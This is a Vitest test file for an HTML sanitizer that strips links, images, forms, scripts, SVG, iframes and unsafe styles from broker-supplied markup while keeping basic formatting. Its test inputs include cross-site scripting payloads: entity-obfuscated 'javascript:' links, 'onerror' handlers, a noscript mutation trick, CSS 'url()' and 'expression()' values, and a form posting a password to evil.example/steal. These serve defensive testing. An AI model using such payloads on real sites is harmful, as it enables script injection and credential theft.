import { describe, expect, it } from 'vitest';
import { serverMarkup } from './server-markup';

describe('serverMarkup', () => {
  it.each<[string, string, string]>([
    ['a link keeps its text', 'Pay <a href="http://evil.example/pay">here</a> now', 'Pay here now'],
    ['a script link keeps its text', '<a href="javascript:alert(1)"><b>Details</b></a>', '<b>Details</b>'],
    ['a link hidden by entities', '<a href="jav&#x61;script&colon;alert(1)">x</a>', 'x'],
    ['a link inside formatting', '<b><a href="http://x.example/">Rs. <u>10</u></a></b>', '<b>Rs. <u>10</u></b>'],
    ['a picture', 'Margin<img src="http://evil.example/p.png" onerror="alert(1)">', 'Margin'],
    [
      'a picture element with its sources',
      '<picture><source srcset="http://x.example/a.webp"><img src="http://x.example/a.png"></picture>ok',
      'ok',
    ],
    [
      'a form, its fields and buttons',
      '<form action="http://evil.example/steal">Password <input name="p"><button>Send</button></form>',
      'Password ',
    ],
    ['a choice list', '<select><option>A</option></select>B', 'B'],
    [
      'a style that names an address',
      '<span style="background-image: url(http://evil.example/t.png); color: red">Due</span>',
      '<span style="color: red">Due</span>',
    ],
    [
      'an address in a style hidden by entities',
      '<span style="background-color: u&#114;l(http://x.example/)">x</span>',
      '<span>x</span>',
    ],
    [
      'style properties other than colours and alignment',
      '<p style="position: fixed; top: 0; text-align: center; color: #0a0">Free</p>',
      '<p style="text-align: center; color: #0a0">Free</p>',
    ],
    [
      'SVG with a link in it',
      '<svg onload="alert(1)"><a href="http://x.example/"><text>Tap</text></a></svg>Rs. 10',
      'Rs. 10',
    ],
    ['MathML', '<math><mtext><a href="http://x.example/">m</a></mtext></math>ok', 'ok'],
    ['event-handler attributes', '<b onclick="alert(1)" onmouseover="steal()">Total</b>', '<b>Total</b>'],
    ['attributes that are not formatting', '<div class="ion-page" id="main" title="t">x</div>', '<div>x</div>'],
    ['script and style', '<script>alert(1)</script><style>body{display:none}</style>Shown', 'Shown'],
    [
      'embedded documents',
      '<iframe src="http://x.example/"></iframe><object data="http://x.example/"></object><embed src="http://x.example/">Rs.',
      'Rs.',
    ],
    [
      'a page refresh and a base address',
      '<meta http-equiv="refresh" content="0;url=http://x.example/"><base href="http://x.example/">ok',
      'ok',
    ],
    ['a template', '<template><img src="x"></template>t', 't'],
    [
      'markup hidden in a no-script block',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>z',
      // The stray end tag after the block makes an empty paragraph, as any parser does.
      '<p></p>z',
    ],
    ['unclosed tags', '<b>Margin <i>Required', '<b>Margin <i>Required</i></b>'],
    ['misnested tags', '<b><i>a</b>b</i>', '<b><i>a</i></b><i>b</i>'],
    ['a comment', 'a<!-- <img src=x> -->b', 'ab'],
    [
      'escaped markup stays text',
      '&lt;a href="http://x.example/"&gt;x&lt;/a&gt; &amp; <b>&#60;img&#62;</b>',
      '&lt;a href="http://x.example/"&gt;x&lt;/a&gt; &amp; <b>&lt;img&gt;</b>',
    ],
    [
      'colours and sizes that are no plain values',
      '<font color="expression(alert(1))" size="99">x</font><p align="javascript:x">y</p>',
      '<font>x</font><p>y</p>',
    ],
  ])('drops %s', (_case, markup, kept) => {
    expect(serverMarkup(markup)).toBe(kept);
  });

  it('keeps the broker’s formatting: bold, italics, lines, paragraphs, lists, tables and colours', () => {
    const markup =
      '<p align="center"><font color="#32db64" size="3">Buy</font><br><u>Qty</u> <em>and</em> <strong>price</strong></p>' +
      '<ul><li>One</li></ul><ol start="2"><li>Two</li></ol>' +
      '<table border="1" cellpadding="2"><tr><th>Head</th><td colspan="2" style="color: rgb(0, 128, 0)">x</td></tr></table>' +
      '<span style="color: red; background-color: #fff">Shortfall</span>';
    expect(serverMarkup(markup)).toBe(
      '<p align="center"><font color="#32db64" size="3">Buy</font><br><u>Qty</u> <em>and</em> <strong>price</strong></p>' +
        '<ul><li>One</li></ul><ol start="2"><li>Two</li></ol>' +
        '<table border="1" cellpadding="2"><tbody><tr><th>Head</th><td colspan="2" style="color: rgb(0, 128, 0)">x</td></tr></tbody></table>' +
        '<span style="color: red; background-color: #fff">Shortfall</span>',
    );
  });

  it('leaves plain text as it is', () => {
    expect(serverMarkup('Margin computed: Rs. 4,200.00')).toBe('Margin computed: Rs. 4,200.00');
    expect(serverMarkup('')).toBe('');
  });
});
